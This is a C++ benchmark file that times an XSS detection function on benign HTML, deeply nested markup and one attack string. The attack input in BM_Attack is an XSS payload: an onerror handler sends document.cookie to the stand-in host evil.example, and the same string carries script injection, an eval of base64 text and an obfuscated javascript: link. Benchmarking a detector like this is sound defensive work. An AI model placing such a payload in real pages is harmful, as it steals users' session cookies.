// Cost of one AnalyzeXSSSemantic call on typical and hostile inputs.
#include <benchmark/benchmark.h>

#include <string>

#include "internal/engine/xss/xss.h"

namespace {

using quarn::engine::AnalyzeXSSSemantic;

// Times one analysis call per iteration on fixed texts, from a short plain sentence to half a
// megabyte of nested elements. Each input is a static built on first use and handed to run(),
// which sets up the tables before the timed loop and reports bytes per second. The plain and
// "Parsed" variants of a benign text have equal lengths, so their times can be compared directly.
const std::string& benign2KB() {
  static const std::string s = [] {
    std::string unit =
        "<div class=\"post\"><h2>Release notes</h2><p>This update improves <b>startup time</b> and fixes a "
        "crash when <i>importing</i> large files. See the <a href=\"https://example.com/docs/changes?v=2\">full "
        "list of changes</a> for details.</p><ul><li>Faster search</li><li>New <em>dark</em> theme</li>"
        "<li>Smaller downloads</li></ul><p style=\"color: #333; margin: 0 0 1em\">Thanks to everyone who "
        "reported issues.</p><img src=\"https://cdn.example.com/img/banner.png\" alt=\"banner\" width=\"600\">"
        "</div>\n";
    std::string out;
    while (out.size() + unit.size() <= 2048) out += unit;
    // The loop stops when another whole unit would not fit, so the difference cannot go below zero
    // and the padding brings the text to exactly 2048 bytes.
    out.append(2048 - out.size(), ' ');
    // Overwrites the last byte instead of adding one, which keeps the length at 2048.
    out.back() = '.';
    return out;
  }();
  return s;
}

const std::string& benign64KB() {
  static const std::string s = [] {
    std::string out;
    while (out.size() < 65536) out += benign2KB();
    // 32 copies of 2048 bytes already make 65536, so this changes nothing unless the unit's size
    // changes.
    out.resize(65536);
    return out;
  }();
  return s;
}

void run(benchmark::State& state, const std::string& in) {
  (void)quarn::engine::InitXSSTables();
  for (auto _ : state) {
    auto r = AnalyzeXSSSemantic(in, "", "", "payload", nullptr);
    benchmark::DoNotOptimize(r);
  }
  state.SetBytesProcessed(static_cast<int64_t>(state.iterations()) * static_cast<int64_t>(in.size()));
}

void BM_TextWithoutMarkup(benchmark::State& state) {
  static const std::string in = "Hello, I would like to change my delivery address to 12 Baker Street, London. "
                                "Order number 4711, thanks!";
  run(state, in);
}
BENCHMARK(BM_TextWithoutMarkup);

void BM_Benign2KB(benchmark::State& state) { run(state, benign2KB()); }
BENCHMARK(BM_Benign2KB);

// The same fragment with one element that the walk must look at, so the
// fragment is parsed and walked instead of skipped after the tag scan.
void BM_Benign2KBParsed(benchmark::State& state) {
  static const std::string in = [] {
    std::string s = "<form action=\"/search\" method=\"get\"><input name=q></form>" + benign2KB();
    // The form takes 57 bytes at the front, and the same number is cut from the end to return to
    // 2048.
    s.resize(2048);
    return s;
  }();
  run(state, in);
}
BENCHMARK(BM_Benign2KBParsed);

void BM_Attack(benchmark::State& state) {
  // Combines a break out of a quoted attribute, an event handler, a script element and a
  // javascript: link split by &#x09;, a tab that browsers drop from URLs.
  static const std::string in =
      "\"><img src=x onerror=\"fetch('//evil.example/c?'+document.cookie)\"><script>document.body.innerHTML="
      "location.hash.slice(1);eval(atob('YWxlcnQoMSk='))</script><a href=\"jav&#x09;ascript:alert(1)\">x</a>";
  run(state, in);
}
BENCHMARK(BM_Attack);

void BM_Benign64KB(benchmark::State& state) { run(state, benign64KB()); }
BENCHMARK(BM_Benign64KB)->Unit(benchmark::kMillisecond);

void BM_Benign64KBParsed(benchmark::State& state) {
  static const std::string in = [] {
    std::string s = "<form action=\"/search\"><input name=q></form>" + benign64KB();
    s.resize(65536);
    return s;
  }();
  run(state, in);
}
BENCHMARK(BM_Benign64KBParsed)->Unit(benchmark::kMillisecond);

// Not a target: the worst case the size gate admits, nesting 100k elements.
void BM_HostileNesting512KB(benchmark::State& state) {
  // Testing the size before appending keeps the text within 524288 bytes: 104857 tags of 5 bytes
  // give 524285. None is closed, so each element nests in the one before.
  static const std::string in = [] {
    std::string s;
    while (s.size() + 5 <= 524288) s += "<div>";
    return s;
  }();
  run(state, in);
}
BENCHMARK(BM_HostileNesting512KB)->Unit(benchmark::kMillisecond);

// Not a target: as above, but every element carries a handler, so the whole
// bounded tree is parsed.
void BM_HostileNestingParsed512KB(benchmark::State& state) {
  // Each tag is 15 bytes, so 34952 of them give 524280 bytes, within the same limit but with about
  // a third of the depth.
  static const std::string in = [] {
    std::string s;
    while (s.size() + 16 <= 524288) s += "<div onclick=x>";
    return s;
  }();
  run(state, in);
}
BENCHMARK(BM_HostileNestingParsed512KB)->Unit(benchmark::kMillisecond);

}  // namespace

BENCHMARK_MAIN();
